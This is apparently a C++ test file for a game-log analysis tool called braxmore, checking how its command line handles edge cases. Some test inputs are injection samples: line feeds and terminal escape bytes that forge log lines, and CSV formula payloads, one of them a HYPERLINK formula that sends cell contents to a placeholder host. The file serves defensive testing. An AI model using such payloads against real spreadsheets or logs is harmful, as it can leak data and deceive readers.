// End-to-end: the command line at its edges. Standard input named twice or closed, typed values
// an option does not take, names that could forge a message line or a spreadsheet formula, the
// names of the files as opened, folder separators, and a limit on memory.
#include <gtest/gtest.h>

#include <algorithm>
#include <cstdlib>
#include <filesystem>
#include <string>
#include <vector>

#include "e2e/harness.hpp"

namespace braxmore::e2e {
namespace {

const std::string sword_file =
    "You swing\r\nYou smash\r\nYou critically smash\r\nYou surprise smash\r\nYou lunge at\r\n";

void write_files(const temp_folder& folder, const std::string& monsters = "orc\r\n") {
    folder.write("SWORD.CFG", sword_file);
    folder.write("ORCS.DAT", monsters);
    folder.write("FIGHT.LOG", "You smash the orc for 7 damage!\nYou swing at the orc\n");
}

run_result run_command(const temp_folder& folder, const std::vector<std::string>& arguments,
                       const launch_options& options = {}) {
    return run_tool(folder, "", output_to::capture, arguments, options);
}

// The e2e tests also drive other builds through a runner (wine, qemu); some cases mean nothing there.
struct usage_case {
    const char* fault;  // what happened before
    std::vector<std::string> arguments;
    std::string message;
};

TEST(Edges, UsageErrorsNameWhatWasTyped) {
    const usage_case cases[] = {
        {"standard input read twice, the second time from wherever the first stopped",
         {"sword", "orcs", "-", "-"},
         "braxmore: '-' (standard input) can be given only once\n"},
        {"the same, with a file between",
         {"sword", "orcs", "-", "fight.log", "-"},
         "braxmore: '-' (standard input) can be given only once\n"},
        {"reported as the short option -h, which was not typed",
         {"--help=1", "sword", "orcs", "fight.log"},
         "braxmore: option '--help' takes no value; try 'braxmore --help'\n"},
        {"reported as the short option -V",
         {"--version=x"},
         "braxmore: option '--version' takes no value; try 'braxmore --help'\n"},
        {"reported as an unknown option",
         {"--strip-ansi=yes", "sword", "orcs", "fight.log"},
         "braxmore: option '--strip-ansi' takes no value; try 'braxmore --help'\n"},
        {"a line feed in a typed value made a second line",
         {"--format=csv\nbraxmore: warning: x", "sword", "orcs", "fight.log"},
         "braxmore: unknown format 'csv\\nbraxmore: warning: x' (table, csv, json or html); try 'braxmore --help'\n"},
    };
    temp_folder folder;
    write_files(folder);
    for (const usage_case& c : cases) {
        run_result result = run_command(folder, c.arguments);
        EXPECT_EQ(result.status, 2) << c.fault;
        EXPECT_EQ(result.error_output, c.message) << c.fault;
        EXPECT_EQ(result.output, "") << c.fault;
    }
}

TEST(Edges, NamesInMessagesAreQuotedWithControlBytesEscaped) {
    struct name_case {
        const char* fault;
        std::vector<std::string> arguments;
        std::string message_start;  // up to the system's reason, which differs between systems
    };
    const name_case cases[] = {
        {"a line feed forged a warning line, an escape sequence reached the terminal",
         {"sword", "orcs", "a\nbraxmore: warning: x\x1b[31m"},
         "braxmore: cannot open capture file 'a\\nbraxmore: warning: x\\x1b[31m': "},
        {"a tab, a carriage return and a delete went out raw",
         {"sword", "orcs", "b\tc\rd\x7f"},
         "braxmore: cannot open capture file 'b\\tc\\rd\\x7f': "},
        {"a backslash could not be told from an escape",
         {"sword", "orcs", "e\\n"},
         "braxmore: cannot open capture file 'e\\\\n': "},
    };
    temp_folder folder;
    write_files(folder);
    for (const name_case& c : cases) {
        run_result result = run_command(folder, c.arguments);
        EXPECT_EQ(result.status, 99) << c.fault;
        EXPECT_EQ(result.error_output.rfind(c.message_start, 0), 0u) << c.fault << ": " << result.error_output;
        EXPECT_EQ(std::count(result.error_output.begin(), result.error_output.end(), '\n'), 1) << c.fault;
        EXPECT_EQ(result.error_output.find('\x1b'), std::string::npos) << c.fault;
        EXPECT_EQ(result.output, "") << c.fault;
    }
}

TEST(Edges, ClosedStandardInputIsARunFailure) {
    temp_folder folder;
    write_files(folder);
    launch_options closed;
    closed.closed_input = true;
    for (const std::vector<std::string>& arguments : {std::vector<std::string>{"sword", "orcs", "-"},
                                                      std::vector<std::string>{"sword", "orcs", "fight.log", "-"}}) {
        run_result result = run_command(folder, arguments, closed);
        EXPECT_EQ(result.status, 99) << "an empty report and status 0 before";
        // Under wine the handle left for a closed descriptor fails with a reason of its own.
        const std::string reason = under_runner("wine") ? "" : "Bad file descriptor\n";
        EXPECT_EQ(result.error_output.substr(0, 40 + reason.size()),
                  "braxmore: cannot read capture file '-': " + reason);
        EXPECT_EQ(std::count(result.error_output.begin(), result.error_output.end(), '\n'), 1);
        EXPECT_EQ(result.output, "");
    }
}

// A field a spreadsheet would evaluate is marked as text with a ' before it; JSON keeps the name.
TEST(Edges, CsvFieldsThatLookLikeFormulasAreMarkedAsText) {
    struct formula_case {
        std::string name;
        std::string field;
    };
    const formula_case cases[] = {
        {"=1+1", "'=1+1"},
        {"+SUM(1;2)", "'+SUM(1;2)"},
        {"-2+3", "'-2+3"},
        {"@SUM(A1)", "'@SUM(A1)"},
        {"=HYPERLINK(\"http://example.invalid/?\"&A1,\"x\")",
         "\"'=HYPERLINK(\"\"http://example.invalid/?\"\"&A1,\"\"x\"\")\""},
        {"orc-2", "orc-2"},
    };
    for (const formula_case& c : cases) {
        temp_folder folder;
        write_files(folder, c.name + "\r\n");
        folder.write("FIGHT.LOG", "You smash the " + c.name + " for 7 damage!\n");
        run_result csv = run_command(folder, {"--format=csv", "sword", "orcs", "fight.log"});
        EXPECT_EQ(csv.status, 0) << c.name;
        EXPECT_NE(csv.output.find("\r\n" + c.field + ",1,1,0,"), std::string::npos) << c.name << ":\n" << csv.output;
        run_result json = run_command(folder, {"--format=json", "sword", "orcs", "fight.log"});
        std::string quoted;
        for (char byte : c.name) quoted += byte == '"' ? std::string("\\\"") : std::string(1, byte);
        EXPECT_NE(json.output.find("{\"monster\": \"" + quoted + "\""), std::string::npos) << c.name;
    }
}

TEST(Edges, JsonNamesTheFilesAsOpened) {
    temp_folder folder;
    write_files(folder);
    std::filesystem::create_directory(folder.path + "/sub");
    folder.write("sub/SWORD.CFG", sword_file);
    run_result result = run_command(folder, {"--format=json", "sub/sword", "orcs", "fight.log"});
    EXPECT_EQ(result.status, 0);
    EXPECT_NE(
        result.output.find(
            "\"files\": {\"weapon\": \"sub/SWORD.CFG\", \"monsters\": \"ORCS.DAT\", \"captures\": [\"FIGHT.LOG\"]}"),
        std::string::npos)
        << "sword.CFG, orcs.DAT and fight.log before, none of them a file:\n"
        << result.output;
}

// On POSIX a backslash is a byte of a name like any other: "x.y\sword" has a dot in its last part.
TEST(Edges, OnlySlashSeparatesFoldersOnPosix) {
    if (under_runner("wine")) GTEST_SKIP() << "on Windows a backslash separates folders";
    temp_folder folder;
    write_files(folder);
    folder.write("x.y\\sword", sword_file);
    run_result result = run_command(folder, {"x.y\\sword", "orcs", "fight.log"});
    EXPECT_EQ(result.status, 0) << "looked up as x.y\\sword.CFG before: " << result.error_output;
    EXPECT_EQ(result.error_output.find("cannot"), std::string::npos) << result.error_output;
}

// Under a limit on memory the parallel scan runs on the threads it can have, or on the main one;
// whatever the limit, a run that starts at all ends with the report or with one line and 99,
// never by an uncaught exception.
TEST(Edges, MemoryLimitMeansFewerThreadsNeverAnAbort) {
#if defined(__SANITIZE_ADDRESS__)
    GTEST_SKIP() << "the address sanitizer needs more address space than any limit here leaves";
#endif
    if (std::getenv("BRAXMORE_E2E_RUNNER") != nullptr) GTEST_SKIP() << "an emulator needs address space of its own";
    temp_folder folder;
    write_files(folder);
    std::string capture;
    while (capture.size() < 9 * 1024 * 1024) {
        capture += "You smash the orc for 7 damage!\r\nThe orc looks at you, and at the sky, and back.\r\n";
    }
    folder.write("BIG.LOG", capture);
    const run_result expected = run_command(folder, {"--jobs=1", "sword", "orcs", "big.log"});
    ASSERT_EQ(expected.status, 0);
    int reports = 0;
    for (long megabytes = 8; megabytes <= 64; megabytes += 4) {
        launch_options limited;
        limited.address_space_limit = megabytes * 1024 * 1024;
        run_result result = run_command(folder, {"--jobs=64", "sword", "orcs", "big.log"}, limited);
        if (result.status == 127) continue;  // too little to load the program at all
        EXPECT_EQ(result.signal, 0) << megabytes << " MiB: " << result.error_output;
        if (result.status == 0) {
            ++reports;
            EXPECT_EQ(result.output, expected.output) << megabytes << " MiB";
            EXPECT_EQ(result.error_output, expected.error_output) << megabytes << " MiB";
        } else {
            EXPECT_EQ(result.status, 99) << megabytes << " MiB: " << result.error_output;
            EXPECT_EQ(result.error_output.rfind("braxmore: ", 0), 0u) << megabytes << " MiB";
            EXPECT_EQ(std::count(result.error_output.begin(), result.error_output.end(), '\n'), 1);
        }
    }
    EXPECT_GT(reports, 0) << "not one limit let the report through";
}

}  // namespace
}  // namespace braxmore::e2e
